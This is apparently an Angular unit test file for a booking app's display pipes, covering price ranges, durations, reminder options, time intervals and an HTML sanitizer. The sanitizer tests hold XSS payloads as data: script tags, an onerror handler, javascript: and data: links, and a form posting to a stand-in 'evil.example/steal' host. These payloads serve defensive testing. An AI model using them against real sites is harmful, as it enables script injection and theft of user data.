import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import { TranslateModule, TranslateService } from '@ngx-translate/core';

import { CurrentCompanyService } from '@store';
import { CapitalizePipe } from './capitalize.pipe';
import { FormatTimePipe, FormatTimeWithHoursPipe } from './format-time.pipe';
import { markupText } from './markup-text.pipe';
import { OrderRemindTimePipe } from './order-remind-time.pipe';
import { PriceCarrier, PricePipe } from './price.pipe';
import { MarkupCleaner, SafeHtmlPipe } from './safe-html.pipe';
import { SecondsToTimePipe } from './seconds-to-time.pipe';
import { ServicesLengthPipe } from './services-length.pipe';
import { TimeIntervalFromRecordPipe, TimeIntervalPipe } from './time-interval.pipe';

const NBSP = '\u00a0';
const n = (value: number) => value.toLocaleString();

const TEXTS = {
  h: 'h',
  m: 'min',
  s: 'sec',
  service: { price_from: 'from', price_to: 'up to', price_not_available: 'on request' },
  confirm: { dontSend: "don't send", untilVisit: { full: '{{time}} {{timeTitle}} before' } },
  time: {
    hourCased: { nominative: 'hour', genitive: 'hours', 'plural-genitive': 'hours' },
    dayCased: { nominative: 'day', genitive: 'days', 'plural-genitive': 'days' },
    minuteCased: { 'plural-genitive': 'minutes' },
  },
};

describe('display pipes', () => {
  let datetimeFormat: string | undefined;

  beforeEach(() => {
    datetimeFormat = 'EU';
    TestBed.configureTestingModule({
      imports: [TranslateModule.forRoot()],
      providers: [
        ServicesLengthPipe,
        OrderRemindTimePipe,
        TimeIntervalPipe,
        TimeIntervalFromRecordPipe,
        SafeHtmlPipe,
        { provide: CurrentCompanyService, useValue: { getCurrentCompany: () => ({ datetime_format: datetimeFormat }) } },
      ],
    });
    const translate = TestBed.inject(TranslateService);
    translate.setTranslation('en-US', TEXTS);
    translate.use('en-US');
  });

  describe('price', () => {
    const price = (value: PriceCarrier | PriceCarrier[] | null, currency?: unknown, empty = false) =>
      TestBed.inject(PricePipe).transform(value, currency as string, empty);

    it.each<[string, PriceCarrier | PriceCarrier[] | null, unknown, string]>([
      ['a range in dollars puts the sign first', { price_min: 1000, price_max: 1500 }, '$', `$${NBSP}${n(1000)} – ${n(1500)}`],
      ['a range in euros puts the sign last', { price_min: 1000, price_max: 1500 }, '€', `${n(1000)} – ${n(1500)}${NBSP}€`],
      ['equal bounds give one amount', { price_min: 1000, price_max: 1000 }, '€', `${n(1000)}${NBSP}€`],
      ['an open upper bound gives "from"', { price_min: 1000, price_max: 0 }, '€', `from${NBSP}${n(1000)}${NBSP}€`],
      ['a missing lower bound gives "up to"', { price_max: 900 }, '$', `up to${NBSP}$${NBSP}${n(900)}`],
      [
        'one open bound opens the sum',
        [
          { price_min: 500, price_max: 800 },
          { price_min: 300, price_max: 0 },
        ],
        '€',
        `from${NBSP}${n(800)}${NBSP}€`,
      ],
      [
        'closed bounds are summed',
        [
          { price_min: 500, price_max: 800 },
          { price_min: 300, price_max: 400 },
        ],
        '€',
        `${n(800)} – ${n(1200)}${NBSP}€`,
      ],
      // Bounds the wrong way round are no range to show: the minimum stands alone.
      ['a lower bound above the upper one gives the lower amount alone', { price_min: 2000, price_max: 1500 }, '€', `${n(2000)}${NBSP}€`],
      [
        'summed bounds the wrong way round too',
        [
          { price_min: 25, price_max: 30 },
          { price_min: 15, price_max: 5 },
        ],
        '$',
        `$${NBSP}${n(40)}`,
      ],
      ['without a currency the rouble sign follows', { price_min: 100, price_max: 100 }, undefined, `${n(100)}${NBSP}₽`],
      ['a location record gives its sign', { price_min: 100, price_max: 100 }, { currency_short_title: 'zł' }, `${n(100)}${NBSP}zł`],
      ['a location without a sign gives the rouble', { price_min: 100, price_max: 100 }, { currency_short_title: '' }, `${n(100)}${NBSP}₽`],
      ['an empty list has no price', [], '€', 'on request'],
      ['no value has no price', null, '€', 'on request'],
      ['a service without prices has no price', { price_min: 0, price_max: 0 }, '€', 'on request'],
    ])('%s', (_case, value, currency, expected) => {
      expect(price(value, currency)).toBe(expected);
    });

    it('gives an empty text for a price-less value only when asked', () => {
      expect(price([], '€', true)).toBe('');
      expect(price({ price_min: 0, price_max: 0 }, '€', true)).toBe('');
      expect(price({ price_min: 10, price_max: 10 }, '€', true)).toBe(`10${NBSP}€`);
    });

    it.each<[number | null, string, boolean, string]>([
      [0, '$', false, ''],
      [0, '$', true, `$${NBSP}0`],
      [null, '$', true, ''],
      [1234.5, '€', false, `${n(1234.5)}${NBSP}€`],
    ])('getLocalizedPrice(%j, %s, force %s)', (amount, currency, force, expected) => {
      expect(PricePipe.getLocalizedPrice(amount, currency, force)).toBe(expected);
    });
  });

  describe('durations and countdowns', () => {
    it.each<[number | null, boolean, string]>([
      [5400, false, `1${NBSP}h${NBSP}30${NBSP}min`],
      [90, false, `2${NBSP}min`],
      [3600, false, `1${NBSP}h`],
      [86400, false, ''],
      [86400, true, `24${NBSP}h`],
      [90000, false, `1${NBSP}h`],
      // A started minute rounds up and carries into the hours.
      [3599, false, `1${NBSP}h`],
      [7199, false, `2${NBSP}h`],
      [86399, true, `24${NBSP}h`],
      [0, false, ''],
      [null, false, ''],
    ])('secondsToTime(%j, full hours %s)', (seconds, fullHours, expected) => {
      expect(TestBed.inject(SecondsToTimePipe).transform(seconds, fullHours)).toBe(expected);
    });

    it('drops the dots of unit abbreviations when asked', () => {
      TestBed.inject(TranslateService).setTranslation('en-US', { h: 'Std.', m: 'Min.' }, true);
      expect(TestBed.inject(SecondsToTimePipe).transform(5400, false, true)).toBe(`1${NBSP}Std${NBSP}30${NBSP}Min`);
    });

    it.each<[string, { seance_length?: number | null }[], string]>([
      ['a service without a length makes the total a lower bound', [{ seance_length: 3600 }, { seance_length: 0 }], `from 1${NBSP}h`],
      ['timed services add up', [{ seance_length: 3600 }, { seance_length: 1800 }], `1${NBSP}h${NBSP}30${NBSP}min`],
      ['an empty list has no duration', [], ''],
      ['a service with no length field has no duration', [{ seance_length: 3600 }, {}], ''],
      // With any specialist the length is not known: it is no lower bound of 0.
      ['a service whose length is not known has no duration', [{ seance_length: 3600 }, { seance_length: null }], ''],
    ])('servicesLength: %s', (_case, services, expected) => {
      expect(TestBed.inject(ServicesLengthPipe).transform(services)).toBe(expected);
    });

    it.each<[number | null, string | undefined, string | undefined, string | undefined, string]>([
      [65, undefined, undefined, undefined, '01 min 05 sec'],
      [307, undefined, undefined, ' : ', '05 min : 07 sec'],
      [307, '', 's', ':', '05:07'],
      // 100 minutes and more keep every digit.
      [6000, '', '', ':', '100:00'],
      [0, undefined, undefined, undefined, ''],
    ])('formatTime(%j)', (seconds, minutesKey, secondsKey, separator, expected) => {
      expect(TestBed.inject(FormatTimePipe).transform(seconds, minutesKey, secondsKey, separator)).toBe(expected);
    });

    it.each<[number, object, string, string]>([
      [3725, { separator: ':', showSeconds: true }, 'separatorWithZeros', '01:02:05'],
      [3725, { separator: ':' }, 'separatorOnly', '1:2'],
      [240, { separator: ':', showSeconds: true }, 'separatorWithZeros', '00:04:00'],
      [
        3725,
        { separator: '', hoursTitle: 'time.hourCased.plural-genitive', minutesTitle: 'time.minuteCased.plural-genitive' },
        'withTranslate',
        '1 hours 2 minutes',
      ],
      [3725, { separator: ', ', showSeconds: true, hoursTitle: 'h', minutesTitle: 'm', secondsTitle: 's' }, 'withTranslate', '1 h , 2 min, 5 sec'],
      [3600, { separator: ', ', showSeconds: true, hoursTitle: 'h', minutesTitle: 'm', secondsTitle: 's' }, 'withTranslate', '1 h , 0 min'],
      [3725, { separator: ':' }, 'unknown', ''],
    ])('formatTimeWithHoursPipe(%j, %j, %s)', (seconds, options, mode, expected) => {
      expect(TestBed.inject(FormatTimeWithHoursPipe).transform(seconds, options, mode)).toBe(expected);
    });
  });

  describe('reminder choice', () => {
    it.each<[number | string | null, string]>([
      [0, "don't send"],
      ['', "don't send"],
      [null, "don't send"],
      [48, '2 days before'],
      ['1', '1 hour before'],
      [12, '12 hours before'],
      [7, ''],
      ['soon', ''],
    ])('orderRemindTime(%j)', (value, expected) => {
      expect(TestBed.inject(OrderRemindTimePipe).transform(value)).toBe(expected);
    });
  });

  describe('time interval', () => {
    it.each<[string, number | undefined, string | undefined, string]>([
      ['2024-05-01T10:00:00+03:00', 5400, 'EU', '10:00 - 11:30'],
      ['2024-05-01T10:00:00+03:00', 5400, 'US', '10:00 AM - 11:30 AM'],
      ['2024-05-01T10:00:00-08:00', 30, 'EU', '10:00'],
      ['2024-05-01T10:00:00', undefined, 'EU', '10:00'],
      ['2024-05-01 23:30:00', 3600, 'EU', '23:30 - 0:30'],
      ['2024-12-31T23:00:00+14:00', 7200, 'US', '11:00 PM - 1:00 AM'],
    ])('timeInterval(%s, %j) in %s style', (value, length, style, expected) => {
      expect(TestBed.inject(TimeIntervalPipe).transform(value, ' - ', style, length)).toBe(expected);
    });

    it('follows the current location without a format and warns without a value', () => {
      datetimeFormat = 'US';
      const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
      const pipe = TestBed.inject(TimeIntervalPipe);
      expect(pipe.transform('2024-05-01T13:15:00', '–', undefined, 900)).toBe('1:15 PM–1:30 PM');
      expect(pipe.transform('')).toBe('');
      expect(warn).toHaveBeenCalledWith('No dateTime provided to timeInterval pipe');
      warn.mockRestore();
    });

    it("reads a record with its own location's format", () => {
      const pipe = TestBed.inject(TimeIntervalFromRecordPipe);
      expect(pipe.transform({ date: '2024-05-01 09:00:00', length: 2700, company: { datetime_format: 'US' } })).toBe('9:00 AM - 9:45 AM');
      expect(pipe.transform({ length: 2700 })).toBe('');
      expect(pipe.transform(null)).toBe('');
    });
  });

  describe('texts', () => {
    it.each<[string | null, string]>([
      ['gift certificate', 'Gift certificate'],
      ['éclair', 'Éclair'],
      ['', ''],
      [null, ''],
    ])('capitalize(%j)', (value, expected) => {
      expect(TestBed.inject(CapitalizePipe).transform(value)).toBe(expected);
    });

    it.each<[string, string]>([
      ['an image with an error handler', '<img src="x.png" onerror="alert(1)">'],
      ['a script', '<p>hi</p><script>alert(1)</script>'],
      ['a frame with its own document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
      ['a form sent elsewhere', '<form action="https://evil.example/steal"><input name="phone"></form>'],
      ['a script link', '<a href="javascript:alert(1)">x</a>'],
      ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ])('the trusted-markup cleaner drops %s', (_case, markup) => {
      const cleaned = TestBed.inject(MarkupCleaner).clean(markup);
      expect(cleaned).not.toMatch(/onerror|<script|<iframe|srcdoc|<form|action=|<input|javascript:|data:text/i);
    });

    it('keeps formatting, links, ids, data attributes and inline styles', () => {
      const markup =
        '<p style="color: red">Read <b>the</b> <a href="https://example.com/terms" target="_blank">terms</a>' +
        ' and <span id="agreement_link" class="link" data-locator="agreement_link">the policy</span></p>';
      const host = document.createElement('div');
      host.innerHTML = TestBed.inject(MarkupCleaner).clean(markup);
      expect(host.querySelector('p')?.getAttribute('style')).toBe('color: red');
      expect(host.querySelector('b')?.textContent).toBe('the');
      const link = host.querySelector('a');
      expect([link?.getAttribute('href'), link?.getAttribute('target'), link?.getAttribute('rel')]).toEqual([
        'https://example.com/terms',
        '_blank',
        'noopener noreferrer',
      ]);
      const span = host.querySelector('#agreement_link');
      expect([span?.className, span?.getAttribute('data-locator')]).toEqual(['link', 'agreement_link']);
    });

    it.each<[string, string | null, string]>([
      ['plain text as written', 'Tom & Jerry say 3 < 5', 'Tom & Jerry say 3 < 5'],
      ['typed line breaks', 'First line\r\nsecond line\n\n\n\nlast', 'First line\nsecond line\n\nlast'],
      ['line-break marks', 'Soft and natural.<br>I will be back<br/>in spring!', 'Soft and natural.\nI will be back\nin spring!'],
      ['paragraphs', '<p>One</p><p>Two</p>', 'One\nTwo'],
      ['entities', 'Caf&eacute; &amp; more &lt;3', 'Café & more <3'],
      ['a bold name', '<b>Admin</b>', 'Admin'],
      ['a styled link', '<a href="https://phish.example" style="font-size:40px">Claim your voucher</a>', 'Claim your voucher'],
      ['an image and a script', 'Nice<img src="https://tracker.example/p.png"><script>alert(1)</script><style>*{}</style>', 'Nice'],
      ['nothing', null, ''],
    ])('markupText keeps the words of %s', (_case, value, expected) => {
      expect(markupText(value)).toBe(expected);
    });

    it('hands the cleaned markup to the view as trusted', () => {
      const sanitizer = TestBed.inject(DomSanitizer);
      const trust = vi.spyOn(sanitizer, 'bypassSecurityTrustHtml');
      TestBed.inject(SafeHtmlPipe).transform('<b onclick="x()">bold</b>');
      expect(trust).toHaveBeenCalledWith('<b>bold</b>');
      expect(TestBed.inject(MarkupCleaner).clean(null)).toBe('');
    });
  });
});
